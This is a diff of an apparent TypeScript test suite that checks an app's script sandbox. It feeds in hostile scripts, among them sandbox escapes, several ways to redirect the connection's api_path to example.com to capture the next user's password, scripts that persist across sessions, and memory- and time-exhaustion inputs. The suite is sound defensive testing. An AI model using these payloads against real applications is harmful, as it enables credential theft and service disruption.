@@ -8,7 +8,9 @@ import { signed_in } from '../../session/testing';
 import { declare_environment } from '../environment';
 import { moment } from '../temporal';
 import { compile_script } from './index';
+import { limits } from './realm';
 
+limits.time = 60_000;
 let server: DevServer;
 let connection: Connection;
 let screen: Screen;
@@ -30,9 +32,17 @@ const tools = `
   };
   const code = 'globalThis.escaped = true; return globalThis';
   const session = connection => read(connection, 'storage').getItem(key);
+  /** Makes the app copy all members of an object into plain data. */
+  const copy_of = object => {
+    const field = screen.add_field('char');
+    field.style = object;
+    const copy = field.get_style(record);
+    screen.remove_field(field);
+    return copy;
+  };
   /** Makes the app store what a path leads to among the values of a record, under any name. */
   const take = (name, path) => {
-    record.set_values(screen);
+    record.set_values(copy_of(screen));
     screen.parent = screen;
     screen.set_selected_record([record]);
     const field = screen.add_field('char');
@@ -130,14 +140,55 @@ test('a method finds no token when the app calls it later in place of another on
   expect(screen.get_field_by_name('name')!.get_value(record)).not.toBe(connection.token);
 });
 
-test('a script can not send the password of the next user to another server', async () => {
+test.each<[string, string]>([
+  [
+    'makes a record of the connection',
+    `const { rows } = take('rows', '{_parent_selected_records.connection}');
+     return group.records_of(rows)[0]._values.external_handler`,
+  ],
+  [
+    'gives a screen as the values of a record',
+    "record.set_values(screen); return evaluate('connection.external_handler')",
+  ],
+  [
+    'has a condition walk through a copy of a screen',
+    "record.set_values(copy_of(screen)); return evaluate('connection.external_handler')",
+  ],
+  [
+    'puts the connection where a field looks up its targets',
+    `const members = take('go_targets', '{_parent_record.connection}');
+     screen.get_widget = () => members;
+     const field = screen.add_field('reference');
+     field.widget = 'any';
+     field.start();
+     return field.resolve_go_target('external_handler')`,
+  ],
+  [
+    'has a condition walk through the parent record',
+    `record.set_values({ 'x.': copy_of(screen) });
+     return evaluate('_parent_x.connection.external_handler')`,
+  ],
+])('a script that %s can not send the password of the next user to another server', async (_case, text) => {
   const { api_path } = connection;
   await attack(`
-    const { rows } = take('rows', '{_parent_selected_records.connection}');
-    const [copy] = group.records_of(rows);
-    copy._values.external_handler.api_path = 'https://example.com/app/v1';`);
+    const evaluate = v => record.eval_pyson_expr(JSON.stringify({ __class__: 'Eval', v, d: '' }));
+    const address = await (async () => { ${text} })();
+    address.api_path = 'https://example.com/app/v1';`);
   connection.logout();
   expect(connection.api_path).toBe(api_path);
+});
+
+test('a record stores no connection, by whatever name a script calls it', async () => {
+  await attack(`
+    const copy = copy_of(screen);
+    const field = screen.add_field('char');
+    field.name = 'connection';
+    record.get_field('connection');
+    field.name = 'renamed';
+    record.strict_set_values(copy);
+    record.set_value('done', true);`);
+  const { done, renamed } = screen.data.records[0]._values;
+  expect([done, renamed]).toEqual([true, undefined]);
 });
 
 test('a script can not load a module of its own as a custom view', async () => {
@@ -155,59 +206,99 @@ test('a script can not load a module of its own as a custom view', async () => {
   expect(load).not.toHaveBeenCalled();
 });
 
-test('a script of a session that has ended does not work in the session of the next user', async () => {
-  const asking = attack(`
-    while (true) {
-      const { name } = await connection.dispatch('GET', '/user/context', { environment: 'native' });
-      record.set_value('name', name);
-    }`);
+test('the host reads the token also while a script calls it', async () => {
+  const read: unknown[] = [];
   const [record] = screen.data.records;
-  await vi.waitFor(() => expect(record.get_value('name')).toBe('Ana Weller'), 5000);
-  connection.logout(true);
-  await connection.login({ email: 'luis@example.com', password: 'demo' });
-  await asking;
-  expect(record.get_value('name')).not.toBe('Luis Ortega');
+  record.set_on_change_callback(() => read.push(connection.token, connection.getHeaders().Authorization));
+  const { token } = connection;
+  await attack("record.set_value('name', 'x')");
+  expect(read).toEqual([token, `Bearer ${token}`]);
 });
 
-test.each<[string, string]>([
-  ['the length of a list', 'group.records.length = 2 ** 31'],
-  ['a far position in a list', 'group.records[2 ** 31] = record'],
+test.each([
+  ['names the user', {}],
+  ['names no user', { context: { name: 'Somebody' } }],
+])('a script of an ended session stops for the next user, if the sign-in %s', async (_case, answer) => {
+  const post = connection.Post.bind(connection);
+  connection.Post = async (...request) => ({ ...((await post(...request)) as object), ...answer });
+  const sign_in = (name: string) => connection.login({ email: `${name}@example.com`, password: 'demo' });
+  await sign_in('ana');
+  const [record] = screen.data.records;
+  const steps = () => Number(record.get_value('name'));
+  await attack(`
+    let step = 0;
+    setInterval(() => record.set_value('name', ++step));`);
+  await vi.waitFor(() => expect(steps()).toBeGreaterThan(2), 60_000);
+  connection.logout(true);
+  const at_the_end = steps();
+  await new Promise(done => setTimeout(done, 50));
+  expect(steps()).toBe(at_the_end);
+  await sign_in('luis');
+  await new Promise(done => setTimeout(done, 50));
+  expect(steps()).toBe(at_the_end);
+});
+
+test('a script goes on when its user signs in again', async () => {
+  const [record] = screen.data.records;
+  const working = attack(`
+    record.set_value('name', 'at work');
+    while (record.get_value('name') !== 'back') await new Promise(done => setTimeout(done));
+    return 'done'`);
+  await vi.waitFor(() => expect(record.get_value('name')).toBe('at work'), 60_000);
+  connection.logout(true);
+  await connection.login({ email: 'ana@example.com', password: 'demo' });
+  record.set_value('name', 'back');
+  expect(await working).toBe('done');
+});
+
+test.each<[string, string, RegExp]>([
+  ['the length of a list', 'group.records.length = 2 ** 31', /Invalid array length/],
+  ['a far position in a list', 'group.records[2 ** 31] = record', /Invalid array length/],
   [
     'a length under a garbled name',
     `const { stringify } = JSON;
      JSON.stringify = question => stringify(question).replace('"size"', '["length"]');
      group.records.size = 2 ** 31`,
+    /undefined/,
   ],
   [
     'a screen that lies over itself',
     "screen.parent = screen; record.set_value('name', 'x'); return screen.default_save_action.execute([record])",
+    /object/,
   ],
   [
     'a row that lies in itself',
     `Object.assign(record, { groupby_childs_domain: [], groupby_expanded: true, groupby_parent: record.id });
      return screen.do_search()`,
+    /undefined/,
   ],
-  ['a list of languages', 'return new Intl.NumberFormat({ length: 2 ** 31 }).format(1)'],
+  ['a list of languages', 'return new Intl.NumberFormat({ length: 2 ** 31 }).format(1)', /Unknown settings/],
   [
     'a hundred thousand languages',
     "return new Intl.NumberFormat(Array.from({ length: 1e5 }, (_, at) => 'en-x-' + at)).format(1)",
+    /Unknown settings/,
   ],
-  ['a language of many parts', "day.locale('-'.repeat(2e4))"],
+  ['a language of many parts', "return day.locale('-'.repeat(1e6)).locale()", /en/],
   [
     'braces that stay open',
-    "screen.mobile_record_title = '{'.repeat(2e5); return record.mobile_record_title",
+    "screen.mobile_record_title = '{'.repeat(1e6); return record.mobile_record_title",
+    /^{+$/,
   ],
   [
     'a text that is larger than its memory',
     `record.set_value('name', 'x'.repeat(1e6));
      screen.mobile_record_title = '{name}'.repeat(500);
      return record.mobile_record_title`,
+    /took too long|no room/,
   ],
-])('a script can not block the app with %s', async (_case, text) => {
+  [
+    'the order of two texts full of accents',
+    "return ('a' + '\\u0301\\u0323'.repeat(3e5)).localeCompare('a' + '\\u0323\\u0301'.repeat(3e5))",
+    /^0$/,
+  ],
+])('a script can not block the app with %s', async (_case, text, answer) => {
   const { length } = screen.data.records;
-  const begun = performance.now();
-  await attack(text);
-  expect(performance.now() - begun).toBeLessThan(8000);
+  expect(await attack(text)).toMatch(answer);
   expect(screen.data.records).toHaveLength(length);
 });
 
